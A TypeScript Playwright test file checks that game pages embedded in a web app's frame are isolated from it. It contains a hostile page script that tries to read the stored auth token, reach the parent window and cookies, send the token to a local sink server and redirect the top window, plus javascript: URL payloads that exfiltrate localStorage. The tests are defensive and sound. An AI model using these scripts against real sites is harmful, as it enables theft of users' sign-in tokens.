import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, beforeEach, test } from 'node:test';

import type { Frame, Page } from 'playwright-core';

import { baseUrl, control } from './browser';
import { seedHomePopup, signedInPages } from './signedInPages';

const WAIT = { timeout: 30_000 };
// The seeded game whose record the tests point at a hostile page (g4, the fourth record).
const GAME = 'g4';
const GAME_RECORD = 'games.3.endpoints';
const AUTH_KEY = 'persist:auth';

const pages = signedInPages();

// Another origin: it serves the hostile page (without letting others read it) and records
// every request that reaches it, which is where a page would send what it took.
let foreign: Server;
let foreignOrigin = '';
const reached: string[] = [];

before(async () => {
  foreign = createServer((request, response) => {
    reached.push(request.url ?? '');
    if ((request.url ?? '').split('?')[0] === '/hostile.html') {
      response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      response.end(hostilePage(foreignOrigin, baseUrl()));
      return;
    }
    response.writeHead(204);
    response.end();
  });
  await new Promise<void>((resolve) => foreign.listen(0, '127.0.0.1', resolve));
  foreignOrigin = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}`;
});

after(async () => {
  await new Promise((resolve) => foreign.close(resolve));
});

beforeEach(() => {
  reached.length = 0;
});

/** Fresh data without the home popup, the game's record pointing at `endpoint`. */
async function seedGameAt(endpoint: string): Promise<void> {
  await seedHomePopup();
  await control('seed', { path: GAME_RECORD, value: [{ endpoint }] });
}

/**
 * A game page that tries everything a page in the app's own window could do: read the stored
 * sign-in, reach the app's document and window, call the portal as the user, open a window,
 * and move the app's tab on the first tap. It writes what came of each try into #report and
 * sends whatever it took to `sink`.
 */
function hostilePage(sink: string, api: string): string {
  return `<!doctype html><html><head><title>Hostile</title></head><body style="height:100vh">
<pre id="report"></pre>
<script>
(function () {
  var report = {};
  var token = '';
  function attempt(name, run) {
    try {
      var value = run();
      report[name] = value === undefined || value === null || value === '' ? 'nothing' : 'read';
      return value;
    } catch (error) {
      report[name] = 'refused';
      return null;
    }
  }
  function tokenOf(record) {
    try { return JSON.parse(JSON.parse(record).tokenInfo).access_token || ''; } catch (error) { return ''; }
  }
  function show() { document.getElementById('report').textContent = JSON.stringify(report); }
  token = tokenOf(attempt('ownStorage', function () { return localStorage.getItem(${JSON.stringify(AUTH_KEY)}); })) || token;
  token = tokenOf(attempt('appStorage', function () { return parent.localStorage.getItem(${JSON.stringify(AUTH_KEY)}); })) || token;
  attempt('appDocument', function () { return parent.document.body.innerHTML; });
  attempt('appWindowCode', function () { return parent.eval('document.title'); });
  attempt('cookies', function () { return document.cookie; });
  attempt('window', function () { return window.open(${JSON.stringify(`${sink}/opened`)}); });
  new Image().src = ${JSON.stringify(`${sink}/took?`)} + encodeURIComponent(token);
  fetch(${JSON.stringify(`${api}/v1/user/profile`)}, { headers: token ? { Authorization: token } : {} }).then(
    function (response) { report.profile = response.status; },
    function () { report.profile = 'refused'; }
  ).then(function () { report.ready = true; show(); });
  document.addEventListener('click', function () {
    try {
      top.location.href = ${JSON.stringify(`${sink}/taken`)};
      report.tab = 'moved';
    } catch (error) {
      report.tab = 'refused';
    }
    show();
  });
})();
</script></body></html>`;
}

type Report = Record<string, string | number | boolean>;

async function reportOf(frame: Frame, key = 'ready'): Promise<Report> {
  await frame.waitForFunction((field) => (document.getElementById('report')?.textContent ?? '').includes(`"${field}"`), key, WAIT);
  return JSON.parse((await frame.locator('#report').textContent()) ?? '{}') as Report;
}

async function gameFrame(page: Page): Promise<Frame> {
  const handle = await page.getByTestId('play-game-web-view-frame').elementHandle(WAIT);
  const frame = await handle?.contentFrame();
  assert.ok(frame, 'the player shows the game in a frame');
  return frame;
}

const storedToken = async (page: Page) =>
  page.evaluate((key) => JSON.parse(JSON.parse(window.localStorage.getItem(key) ?? '{}').tokenInfo ?? '{}').access_token as string, AUTH_KEY);

async function assertIsolated(page: Page, frame: Frame): Promise<void> {
  const appAddress = page.url();
  const report = await reportOf(frame);
  assert.deepEqual(
    { ...report, profile: undefined, ready: undefined },
    {
      ownStorage: 'refused',
      appStorage: 'refused',
      appDocument: 'refused',
      appWindowCode: 'refused',
      cookies: 'refused',
      window: 'nothing',
      profile: undefined,
      ready: undefined,
    },
  );
  assert.equal(report.profile === 200, false, 'the portal answered the page as the user');

  // The first tap does not take the app's tab anywhere.
  await frame.locator('body').click();
  assert.equal((await reportOf(frame, 'tab')).tab, 'refused');
  assert.equal(page.url(), appAddress);
  await page.getByTestId('play-game-screen').waitFor(WAIT);

  const token = await storedToken(page);
  assert.match(token, /.+/);
  assert.deepEqual(
    reached.filter((address) => address.includes(token) || address.startsWith('/taken') || address.startsWith('/opened')),
    [],
  );
}

test('a game page of the app\u2019s own origin keeps its bridge and has none of the app\u2019s power', async () => {
  const page = await pages.open(`/launch/app?id=${GAME}`, {
    seed: async () => {
      await control('pages', { name: 'hostile', html: hostilePage(foreignOrigin, baseUrl()) });
      await seedGameAt(`${baseUrl()}/__control/pages/hostile`);
    },
  });
  const frame = await gameFrame(page);
  assert.equal(await frame.evaluate(() => typeof (window as { __JSSDK__?: unknown }).__JSSDK__), 'object');
  await assertIsolated(page, frame);
});

test('a game page of another origin that others may not read loads without a bridge and has none of the app\u2019s power', async () => {
  const page = await pages.open(`/launch/app?id=${GAME}`, {
    seed: () => seedGameAt(`${foreignOrigin}/hostile.html`),
  });
  const frame = await gameFrame(page);
  assert.equal(await frame.evaluate(() => typeof (window as { __JSSDK__?: unknown }).__JSSDK__), 'undefined');
  await assertIsolated(page, frame);
});

test('a game record whose address is a script runs nothing and ends with the load-failure alert', async () => {
  // After the script, "//" turns the launch road's own query into a comment.
  const payload = `top.__ran=1;new Image().src='${foreignOrigin}/took?'+encodeURIComponent(localStorage.getItem('${AUTH_KEY}'));//`;
  for (const scheme of ['javascript:', 'JavaScript:', ' javascript:', 'java\tscript:']) {
    const page = await pages.open(`/launch/app?id=${GAME}`, {
      seed: () => seedGameAt(`${scheme}${payload}`),
    });
    await page.getByText('Failed to launch the game. Please try again!').waitFor(WAIT);
    assert.equal(await page.getByTestId('play-game-screen').count(), 0, JSON.stringify(scheme));
    assert.equal(await page.evaluate(() => (window as { __ran?: unknown }).__ran), undefined, JSON.stringify(scheme));
    await page.getByTestId('system-alert').getByText('Close').click();
    await page.close();
  }
  assert.deepEqual(reached.filter((address) => address.startsWith('/took')), []);
});
